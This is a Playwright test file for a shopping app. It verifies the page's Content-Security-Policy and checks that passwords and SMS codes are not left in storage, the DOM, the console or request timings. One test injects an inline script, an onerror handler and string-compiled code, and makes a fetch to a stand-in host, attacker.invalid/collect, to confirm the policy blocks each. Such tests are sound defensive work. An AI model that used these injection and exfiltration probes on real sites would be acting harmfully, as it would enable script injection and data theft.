// The built page's security policy, and where passwords and SMS codes may (not) end up.

import type { APIRequestContext, Page } from '@playwright/test'
import { expect, test } from './support/fixtures'
import { appUrl, backendUrl, contentUrl, mapsUrl } from './support/ports'
import { smsCode, uniqueMobile } from './support/accounts'

const origin = (url: string): string => new URL(url).origin

/** The policy the built page declares, directive by directive. */
async function declaredPolicy(request: APIRequestContext): Promise<Record<string, string[]>> {
  const html = await (await request.get(`${appUrl}app/home`)).text()
  const tags = [...html.matchAll(/<meta http-equiv="Content-Security-Policy" content="([^"]*)"/g)]
  expect(tags).toHaveLength(1)
  // The policy comes first, ahead of any script or style of the page.
  expect(html.indexOf('Content-Security-Policy')).toBeLessThan(html.indexOf('<script'))
  return Object.fromEntries(
    tags[0][1]
      .split(';')
      .map((part) => part.trim().split(/\s+/))
      .map(([name, ...sources]) => [name, sources]),
  )
}

test.describe('the content security policy of the built page', () => {
  test('allows scripts from the app alone, connections only to the configured hosts, pictures from any secure host', async ({
    request,
  }) => {
    const policy = await declaredPolicy(request)
    const hosts = [origin(backendUrl), origin(contentUrl), origin(mapsUrl)]
    expect(policy['script-src']).toEqual(["'self'"])
    expect(policy['connect-src']).toEqual(["'self'", ...hosts])
    // The test hosts are loopback servers on plain HTTP, so they are named besides every secure host.
    expect(policy['img-src']).toEqual(["'self'", 'data:', 'blob:', 'https:', ...hosts])
    expect(policy['img-src']).not.toContain('http:')
    expect(policy['default-src']).toEqual(["'self'"])
    expect(policy['object-src']).toEqual(["'none'"])
    expect(policy['frame-src']).toEqual(["'none'"])
    expect(policy['base-uri']).toEqual(["'self'"])
    expect(policy['form-action']).toEqual(["'none'"])
    for (const sources of Object.values(policy)) {
      expect(sources).not.toContain("'unsafe-eval'")
      expect(sources).not.toContain('*')
    }
    expect(policy['script-src']).not.toContain("'unsafe-inline'")
  })

  test('refuses an inline script, eval, an inline handler and a connection to another host', async ({
    page,
  }) => {
    let leaked = 0
    await page.route('**://attacker.invalid/**', (route) => {
      leaked++
      return route.abort()
    })
    await page.goto('/app/aboutus')
    await expect(page.getByRole('heading', { name: 'Nestora - Customer Application' })).toBeVisible()
    await page.evaluate(() => {
      const refused: string[] = []
      Reflect.set(window, '__refused', refused)
      document.addEventListener('securitypolicyviolation', (event) => refused.push(event.effectiveDirective))
    })
    const outcome = await page.evaluate(async () => {
      const flags = window as unknown as Record<string, unknown>

      const script = document.createElement('script')
      script.textContent = 'window.__inline = 1'
      document.body.append(script)

      const image = document.createElement('img')
      image.setAttribute('onerror', 'window.__handler = 1')
      image.src = 'data:image/png;base64,AAAA'
      document.body.append(image)

      // Code made from a text at run time, as eval makes it (a timer given a text is compiled by
      // the page itself; code sent by the test tool is exempt from the policy).
      const compile: (code: string) => void = setTimeout
      compile('window.__compiled = 1')
      let connected = false
      try {
        await fetch('https://attacker.invalid/collect', { mode: 'no-cors' })
        connected = true
      } catch {
        connected = false
      }
      return { inline: flags.__inline, handler: flags.__handler, connected }
    })
    expect(outcome).toEqual({
      inline: undefined,
      handler: undefined,
      connected: false,
    })
    // Each refusal is reported by the browser as a violation of the policy.
    await expect
      .poll(() => page.evaluate(() => [...new Set(Reflect.get(window, '__refused') as string[])].sort()))
      .toEqual(['connect-src', 'script-src', 'script-src-attr', 'script-src-elem'])
    expect(await page.evaluate(() => Reflect.get(window, '__compiled'))).toBeUndefined()
    expect(leaked).toBe(0)
  })
})

/**
 * Everything the app has written where somebody could read it: both stores, the page, its address,
 * the addresses of the requests it made (which any script on the page reads from its timings),
 * and (unless left out) what the form fields hold.
 */
async function written(page: Page, withFields = true): Promise<string[]> {
  return page.evaluate((fieldsToo) => {
    const stores = [localStorage, sessionStorage].flatMap((store) =>
      Object.keys(store).map((key) => `${key}=${store.getItem(key) ?? ''}`),
    )
    const fields = fieldsToo
      ? [...document.querySelectorAll('input, textarea')].map((field) =>
          field instanceof HTMLInputElement || field instanceof HTMLTextAreaElement ? field.value : '',
        )
      : []
    const requested = performance.getEntriesByType('resource').map((entry) => entry.name)
    return [
      ...stores,
      ...fields,
      document.documentElement.outerHTML,
      location.href,
      document.title,
      ...requested,
    ]
  }, withFields)
}

test('no password and no SMS code is left in the console, the device store, the page or its request timings', async ({
  page,
  request,
}) => {
  const logged: string[] = []
  page.on('console', (message) => logged.push(message.text()))
  const secrets: string[] = []
  /** A secret shows as itself; a code only where it is not part of a longer number. */
  const holdsSecret = (text: string): boolean =>
    secrets.some((secret) =>
      /^\d+$/.test(secret) ? new RegExp(`(^|\\D)${secret}(\\D|$)`).test(text) : text.includes(secret),
    )
  const expectNoSecretLeft = async (step: string): Promise<void> => {
    await expect(page.locator('.app-busy')).toBeHidden()
    expect((await written(page)).filter(holdsSecret), `after ${step}`).toEqual([])
    expect(logged.filter(holdsSecret), `console after ${step}`).toEqual([])
  }
  const panel = page.getByRole('tabpanel')
  const mobile = uniqueMobile('8')
  const firstPassword = `Sesame-${mobile.slice(-5)}-first`
  const secondPassword = `Sesame-${mobile.slice(-5)}-second`
  const wrongPassword = `Sesame-${mobile.slice(-5)}-wrong`
  secrets.push(firstPassword, secondPassword, wrongPassword)

  // A refused sign-in keeps the password in its field for the customer to mend, and nowhere else.
  await page.goto('/app/login')
  await panel.getByLabel('Mobile Number*').fill('9876543210')
  await panel.getByLabel('Password*').fill(wrongPassword)
  await panel.getByRole('button', { name: 'Login' }).click()
  await expect(page.getByText('Invalid credentials. Please try again.')).toBeVisible()
  await expect(page.locator('.app-busy')).toBeHidden()
  await expect(panel.getByLabel('Password*')).toHaveValue(wrongPassword)
  expect((await written(page, false)).filter(holdsSecret), 'after a refused sign-in').toEqual([])
  expect(logged.filter(holdsSecret), 'console after a refused sign-in').toEqual([])

  await page.goto('/app/login')
  await page.getByRole('tab', { name: 'Registration' }).click()
  await panel.getByLabel('First Name*').fill('Kavya')
  await panel.getByLabel('Email*').fill('kavya@example.in')
  await panel.getByLabel('Mobile Number*').fill(mobile)
  await panel.getByLabel('Password*').fill(firstPassword)
  await panel.getByRole('button', { name: 'Register' }).click()
  await expect(page.getByText('Successfully registered. Verification code', { exact: false })).toBeVisible()
  await expectNoSecretLeft('registering')

  const registrationCode = await smsCode(request, mobile, 'registration')
  secrets.push(registrationCode)
  await panel.getByPlaceholder('Enter verification Code').fill(registrationCode)
  await panel.getByRole('button', { name: 'Submit' }).click()
  await expect(page.getByText('Successfully registered. Please login and enjoy the shopping.')).toBeVisible()
  await expectNoSecretLeft('the SMS verification')

  await expect(page.getByRole('tab', { name: 'Login' })).toHaveAttribute('aria-selected', 'true')
  await panel.getByLabel('Password*').fill(firstPassword)
  await panel.getByRole('button', { name: 'Login' }).click()
  await expect(page.getByText('Successfully logged in. Enjoy shopping.')).toBeVisible()
  await expectNoSecretLeft('signing in')

  await page.goto('/app/login')
  await page.getByRole('tab', { name: 'Forget Password' }).click()
  await panel.getByLabel('Mobile Number*').fill(mobile)
  await panel.getByRole('button', { name: 'Request for verification code' }).click()
  await expect(
    page.getByText('SMS has been sent to registered mobile number containing verification code.'),
  ).toBeVisible()
  const resetCode = await smsCode(request, mobile, 'reset')
  secrets.push(resetCode)
  await expectNoSecretLeft('asking for a reset code')

  await panel.getByPlaceholder('Enter Mobile Number*').fill(mobile)
  await panel.getByPlaceholder('Enter Verification Code*').fill(resetCode)
  await panel.getByPlaceholder('Enter New Password*').fill(secondPassword)
  await panel.getByRole('button', { name: 'Reset Password' }).click()
  await expect(page.getByText('Password reset successfully. Please login with new password.')).toBeVisible()
  await expectNoSecretLeft('resetting the password')

  await expect(page.getByRole('tab', { name: 'Login' })).toHaveAttribute('aria-selected', 'true')
  await panel.getByLabel('Mobile Number*').fill(mobile)
  await panel.getByLabel('Password*').fill(secondPassword)
  await panel.getByRole('button', { name: 'Login' }).click()
  await expect(page.getByText('Successfully logged in. Enjoy shopping.')).toBeVisible()
  await expectNoSecretLeft('signing in with the new password')
})
